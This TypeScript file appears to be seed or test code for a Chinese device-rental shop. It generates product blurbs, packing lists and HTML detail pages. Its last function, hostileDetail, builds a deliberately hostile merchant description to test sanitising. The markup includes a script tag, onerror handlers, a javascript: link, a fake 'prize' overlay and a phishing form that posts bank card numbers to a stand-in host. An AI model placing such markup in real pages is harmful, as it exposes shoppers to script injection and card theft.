// Product descriptions (HTML as merchants write it) and the generated parameter rows.
import type { DrawKind } from '../oss/drawings'
import type { ProductDef } from './catalogue-product-types'

/**
 * Description text by drawing kind. The type makes default mandatory while every other kind may be
 * absent; speaker, for one, has no entry and falls back to default.
 */
const BLURB: Partial<Record<DrawKind, string>> & { default: string } = {
  phone: '旗舰级影像与性能，日常拍照、游戏、办公一机搞定。租用期间享官方售后，到期可续租、归还或买断。',
  foldphone: '展开即是小平板，合上轻松单手握持。多任务分屏办公更高效，尝鲜折叠屏不必一次性买断。',
  console: '主机模式、桌面模式、掌机模式自由切换，聚会派对、亲子同乐都合适。',
  handheld: '随时随地开一局，大屏高刷、续航持久，通勤和出差路上的好伙伴。',
  vr: '一体式设计无需连接电脑，戴上即可进入虚拟世界，健身、观影、游戏样样精彩。',
  gamepad: '畅玩大作与独占游戏，画面细腻、读盘飞快，周末在家也能尽兴。',
  camera: '高画质传感器配合快速对焦，人像、风光、视频创作都能轻松出片。',
  actioncam: '小巧坚固，防抖出色，骑行、潜水、滑雪随手记录精彩瞬间。',
  drone: '一键起飞，智能避障，新手也能拍出电影感航拍大片。',
  laptop: '轻薄机身、长效续航，办公学习、设计剪辑都流畅不卡顿。',
  tablet: '大屏护眼，网课学习、追剧绘画两相宜，配件齐全开箱即用。',
  headphones: '主动降噪隔绝喧嚣，佩戴舒适，通勤出差享受安静好声音。',
  earbuds: '小巧入耳，降噪通透随心切换，运动通勤都稳固。',
  watch: '心率、血氧、睡眠全天监测，运动模式丰富，续航持久。',
  projector: '自动对焦与梯形校正，白墙即是大银幕，卧室客厅秒变影院。',
  scooter: '新国标车型，可上牌，续航扎实，通勤代步省时省钱，支持门店自提与换电。',
  kickscooter: '折叠便携，地铁接驳最后一公里，充电一次可跑多日通勤。',
  default: '品质好物，租用期间享售后保障，到期可续租、归还或买断。',
}

/**
 * Packing lists by drawing kind, used both in the parameter rows and in the description, so the
 * two agree unless a product overrides the row through params. Kinds without an entry, such as
 * watch or tablet, take default.
 */
const PACKING: Partial<Record<DrawKind, string>> & { default: string } = {
  phone: '手机 ×1、数据线 ×1、保护壳 ×1、取卡针 ×1',
  foldphone: '手机 ×1、充电器 ×1、数据线 ×1、保护壳 ×1',
  console: '主机 ×1、手柄 ×2、底座 ×1、电源适配器 ×1、视频线 ×1',
  camera: '机身 ×1、电池 ×2、充电器 ×1、肩带 ×1、存储卡 ×1',
  drone: '飞行器 ×1、遥控器 ×1、电池 ×3、充电管家 ×1、收纳包 ×1',
  laptop: '笔记本 ×1、电源适配器 ×1、电脑包 ×1',
  scooter: '整车 ×1、电池 ×1、充电器 ×1、头盔 ×1',
  default: '主机 ×1、充电线 ×1、收纳包 ×1',
}

/**
 * Builds the rows in display order: brand, model, one row per spec group, the product's own
 * extras, and the packing list at the end.
 */
export function generatedParameters(def: ProductDef): [string, string][] {
  // An empty list means insertProduct writes no parameter rows for the product.
  if (def.noParams) return []
  const rows: [string, string][] = [['品牌', def.brand], ['型号', def.short]]
  // Cuts each value at its first "^" or "*", so "42mm" and "46mm^200" become "42mm / 46mm" and no
  // surcharge shows up in the table.
  for (const [title, values] of def.groups) rows.push([title, values.map((v) => v.replace(/[\^*].*$/, '')).join(' / ')])
  rows.push(['包装清单', PACKING[def.kind] ?? PACKING.default])
  for (const [name, value] of def.params ?? []) {
    // A row with exactly the same name is replaced where it stands. Any other goes in just before
    // the last row, which keeps the packing list at the end and the extras in their given order.
    const at = rows.findIndex(([n]) => n === name)
    if (at >= 0) rows[at] = [name, value]
    else rows.splice(rows.length - 1, 0, [name, value])
  }
  return rows
}

export function generatedDetail(def: ProductDef, pictures: string[]): string {
  // Returns an empty string for a picture that does not exist. Only indexes 1 and 2 are asked for,
  // so a product with two pictures shows one in its text and the first picture is not repeated
  // there.
  const pic = (i: number): string => (pictures[i] ? `<p><img src="${pictures[i]}" alt="${def.short}" style="width:100%"></p>` : '')
  return [
    `<h2>${def.name}</h2>`,
    `<p>${BLURB[def.kind] ?? BLURB.default}</p>`,
    pic(1),
    '<h3>产品亮点</h3>',
    `<ul>${def.labels.map((l) => `<li>${l}</li>`).join('')}<li>平台严选商家，正品保障</li></ul>`,
    pic(2),
    '<h3>租赁须知</h3>',
    '<p>下单后 48 小时内发货，签收后开始计算租期。租期内非人为损坏免费维修；到期前可申请续租或买断，归还时请保持配件齐全。</p>',
    '<h3>包装清单</h3>',
    `<p>${PACKING[def.kind] ?? PACKING.default}</p>`,
  ].join('')
}

/**
 * A merchant's description that carries what a shown description must never run:
 * a script, an inline handler, a form posting elsewhere and a javascript: link.
 */
export function hostileDetail(def: ProductDef, pictures: string[]): string {
  // insertProduct stores this string unchanged. Plain paragraphs surround the active markup, so
  // text remains to be shown once that markup is dropped. The form opens in one array entry and
  // closes in the next, so those two must stay adjacent and in order.
  return [
    `<h2>${def.name}</h2>`,
    '<p>轻薄机身，人像拍照出色。<strong>限时福利</strong>：下单即送原装保护壳。</p>',
    '<script>alert("detail-script")</script>',
    `<p><img src="${pictures[0] ?? ''}" alt="${def.short}" onerror="alert('detail-onerror')"></p>`,
    '<img src="/oss/app/missing-picture.svg" onerror="alert(\'detail-onerror-2\')">',
    '<form action="https://collect.invalid/card" method="post"><p>填写银行卡号领取 200 元补贴</p>',
    '<input name="card" placeholder="银行卡号"><button type="submit">立即领取</button></form>',
    '<p><a href="javascript:alert(\'detail-link\')">点击领取额外优惠</a></p>',
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:rgba(0,0,0,.6)" onclick="alert(\'overlay\')">恭喜中奖</div>',
    '<h3>租赁须知</h3><p>签收后开始计算租期，到期前可申请续租或买断。</p>',
  ].join('')
}
